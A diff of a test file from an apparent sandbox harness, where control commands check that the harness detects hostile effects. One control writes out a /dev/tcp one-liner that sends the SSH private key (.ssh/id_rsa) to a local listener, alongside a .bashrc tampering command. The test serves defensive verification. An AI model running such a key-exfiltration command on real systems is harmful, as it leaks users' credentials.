@@ -227,8 +227,9 @@ describe.skipIf(!isLinux)('hostile rows run in a throw-away home', () => {
 
   it('notices a hostile effect when one happens: the harness itself is sound', async () => {
     const home = join(root, 'control');
-    // The upload waits for the listener's answer, so its bytes are in before the run ends.
-    const controls = [`sh p.sh`, `echo x >> .bashrc`, `exec 3<>/dev/tcp/127.0.0.1/${listener.port}; printf 'POST / HTTP/1.1\r\n\r\n' >&3; cat .ssh/id_rsa >&3; read -r -t 3 x <&3`];
+    // The upload reads the listener's whole answer before it ends: a close with unread bytes
+    // sends a reset, and a reset makes the listener's kernel drop what it had not read yet.
+    const controls = [`sh p.sh`, `echo x >> .bashrc`, `exec 3<>/dev/tcp/127.0.0.1/${listener.port}; printf 'POST / HTTP/1.1\r\n\r\n' >&3; cat .ssh/id_rsa >&3; cat <&3 >/dev/null`];
     for (const command of controls) {
       plant(home, uid);
       listener.reset();
